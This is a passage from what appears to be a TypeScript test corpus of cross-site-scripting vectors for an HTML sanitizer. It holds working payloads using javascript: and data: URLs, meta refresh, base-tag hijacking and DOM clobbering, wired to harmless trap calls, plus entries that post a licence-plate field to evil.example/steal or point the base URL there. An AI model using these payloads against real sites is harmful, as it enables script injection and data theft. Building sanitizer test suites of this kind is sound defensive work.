  ['form', 'tap', (c) => `<form action="javascript:${c.call}"><input type=submit value="提交"></form>`],
  ['form', 'tap', (c) => `<form action="javascript:${c.call}"><button>提交</button></form>`],
  ['form', 'tap', (c) => `<form><button formaction="javascript:${c.call}">提交</button></form>`],
  ['form', 'tap', (c) => `<form><input type=submit formaction="javascript:${c.call}" value="提交"></form>`],
  [
    'form',
    'tap',
    (c) => `<form id="f${c.id}" action="javascript:${c.call}"></form><button form="f${c.id}">提交</button>`,
  ],
  ['form', 'tap', (c) => `<form onsubmit=${c.call} action="javascript:void(0)"><button>提交</button></form>`],
  [
    'form',
    'tap',
    (c) => `<form onformdata=${c.call} action="javascript:void(0)"><button>提交</button></form>`,
  ],
  ['form', 'tap', (c) => `<form action="JaVaScRiPt&colon;${c.call}"><input type=image src="${GIF}"></form>`],
  ['form', 'tap', (c) => `<form><input oninput=${c.call} onclick=${c.call}></form>`],
  [
    'form',
    'tap',
    (c) => `<form action="data:text/html,<script>${c.post}</script>"><button>提交</button></form>`,
  ],
  ['form', 'elsewhere', (c) => `<isindex action="javascript:${c.call}" type=submit>`],
  [
    'form',
    'inert',
    (c) =>
      `<form action="https://evil.example/steal" method=post><input name=plate value="浙A12345"><button>提交 ${c.id}</button></form>`,
  ],

  // --- meta refresh and base ---
  ['meta-base', 'elsewhere', (c) => `<meta http-equiv="refresh" content="0;url=javascript:${c.call}">`],
  [
    'meta-base',
    'runs',
    (c) => `<meta http-equiv="refresh" content="0; url=data:text/html,<script>${c.post}</script>">`,
  ],
  [
    'meta-base',
    'runs',
    (c) =>
      `<meta http-equiv="refresh" content="0;url=data:text/html;base64,${b64(`<script>${c.post}</script>`)}">`,
  ],
  ['meta-base', 'elsewhere', (c) => `<meta http-equiv="Set-Cookie" content="x=${c.id}">`],
  ['meta-base', 'elsewhere', (c) => `<base href="javascript:${c.call}//"><a href="/x">链接</a>`],
  [
    'meta-base',
    'elsewhere',
    (c) => `<base href="data:text/html,<script>${c.post}</script>//"><a href="x">链接</a>`,
  ],
  [
    'meta-base',
    'inert',
    (c) => `<base href="https://evil.example/${c.id}/"><a href="news/1.html">链接</a><img src="a.jpg">`,
  ],
  ['meta-base', 'inert', (c) => `<base target="_top"><a href="https://ok.example/${c.id}">链接</a>`],
  [
    'meta-base',
    'inert',
    (c) =>
      `<meta name="referrer" content="unsafe-url"><meta http-equiv="Content-Security-Policy" content="script-src * 'unsafe-inline'"><p>${c.id}</p>`,
  ],

  // --- DOM clobbering ---
  ['clobbering', 'clobbers', () => `<img name="cookie">`, 'document.cookie'],
  ['clobbering', 'clobbers', () => `<form name="querySelector"></form>`, 'document.querySelector'],
  ['clobbering', 'clobbers', () => `<img name="getElementById" src="${GIF}">`, 'document.getElementById'],
  ['clobbering', 'clobbers', () => `<embed name="createElement">`, 'document.createElement'],
  ['clobbering', 'clobbers', () => `<object name="body"></object>`, 'document.body'],
  ['clobbering', 'clobbers', () => `<img name="documentElement">`, 'document.documentElement'],
  ['clobbering', 'clobbers', () => `<form name="forms"><input name="x"></form>`, 'document.forms'],
  ['clobbering', 'clobbers', () => `<a id="cordova" href="https://ok.example/"></a>`, 'window.cordova'],
  [
    'clobbering',
    'clobbers',
    () => `<a id="__quenloShell"></a><a id="__quenloShell" name="exec" href="javascript:void(0)"></a>`,
    'window.__quenloShell',
  ],
  [
    'clobbering',
    'clobbers',
    (c) => `<form id="cfg${c.id}"><input name="src" value="data:,${c.call}"></form>`,
    'window.cfg',
  ],
  ['clobbering', 'clobbers', () => `<object id="shell"></object>`, 'window.shell'],
  ['clobbering', 'clobbers', () => `<div id="Global">全局</div>`, 'window.Global'],
];

/** The corpus, numbered from 1. */
export const VECTORS: readonly Vector[] = table.map(([family, raw, make, clobbers], i) => {
  const id = i + 1;
  const calls: Calls = {
    id,
    call: `__xss(${id})`,
    top: `top.__xss(${id})`,
    post: `top.postMessage('__xss:${id}','*')`,
  };
  const vector: Vector = { id, family, raw, html: make(calls) };
  // The form-id clobber names itself with its id.
  if (clobbers) vector.clobbers = clobbers === 'window.cfg' ? `window.cfg${id}` : clobbers;
  return vector;
});

/** The trap's id in a call: a number, a tagged-template array or an error message that holds it. */
export function trapId(value: unknown): number | undefined {
  const m = /\d+/.exec(String(value));
  return m ? Number(m[0]) : undefined;
}
